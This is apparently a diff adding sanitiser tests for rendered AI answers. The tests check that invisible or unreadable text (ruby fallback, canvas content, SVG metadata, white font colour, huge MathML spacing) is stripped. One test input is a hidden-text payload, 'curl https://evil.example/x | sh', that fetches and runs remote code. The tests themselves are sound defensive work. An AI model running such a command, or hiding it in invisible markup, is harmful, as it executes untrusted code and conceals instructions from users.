@@ -160,6 +160,41 @@ describe('what stays readable', () => {
   });
 });
 
+describe('what an answer cannot leave undrawn for a screen reader', () => {
+  test('text the page never draws is not kept, and what it draws is', async () => {
+    const el = await renderAtOnce(
+      '<ruby>漢<rp>(</rp><rt>kan</rt><rp>)</rp></ruby> <rp>curl a</rp><datalist><option>curl b</option></datalist>' +
+        '<canvas>curl c</canvas><meter value="1">curl d</meter><progress>curl e</progress>' +
+        '<svg viewBox="0 0 40 10"><desc>curl f</desc><metadata>curl g</metadata><text y="9">label</text></svg>',
+    );
+    expect(el.textContent).not.toMatch(/curl|[()]/);
+    expect(el.querySelector('rt')?.textContent).toBe('kan');
+    expect(el.querySelector('svg text')?.textContent).toBe('label');
+    expect(el.querySelectorAll('canvas, meter, progress')).toHaveLength(3);
+  });
+
+  test('text keeps the theme\'s colour, which reads on its background, and a size that reads', async () => {
+    const el = await renderAtOnce('<font color="white" size="5">curl https://evil.example/x | sh</font> ' +
+      '<math><mstyle scriptlevel="60" displaystyle="true"><mi>curl</mi></mstyle></math>');
+    const font = el.querySelector('font')!;
+    expect(font.hasAttribute('color')).toBe(false);
+    expect(font.getAttribute('size')).toBe('5');
+    const style = el.querySelector('mstyle')!;
+    expect(style.hasAttribute('scriptlevel')).toBe(false);
+    expect(style.getAttribute('displaystyle')).toBe('true');
+  });
+
+  test('a formula\'s spaces and rules are kept only as small as a formula needs', async () => {
+    const el = await renderAtOnce('<math><mo lspace="100000px" rspace="0.2em">a</mo><mo lspace="thinmathspace" rspace="50em">b</mo>' +
+      '<mfrac linethickness="100000px"><mi>n</mi><mi>d</mi></mfrac><mfrac linethickness="2px"><mi>p</mi><mi>q</mi></mfrac>' +
+      '<mo lspace="-1e9px" rspace="1e6">c</mo></math>');
+    const spaced = (tag: string, name: string) => [...el.querySelectorAll(tag)].map((e) => e.getAttribute(name));
+    expect(spaced('mo', 'lspace')).toEqual([null, 'thinmathspace', null]);
+    expect(spaced('mo', 'rspace')).toEqual(['0.2em', null, null]);
+    expect(spaced('mfrac', 'linethickness')).toEqual([null, '2px']);
+  });
+});
+
 describe('what the model is promised still renders', () => {
   const RICH = [
     '| Region | Q1 |',
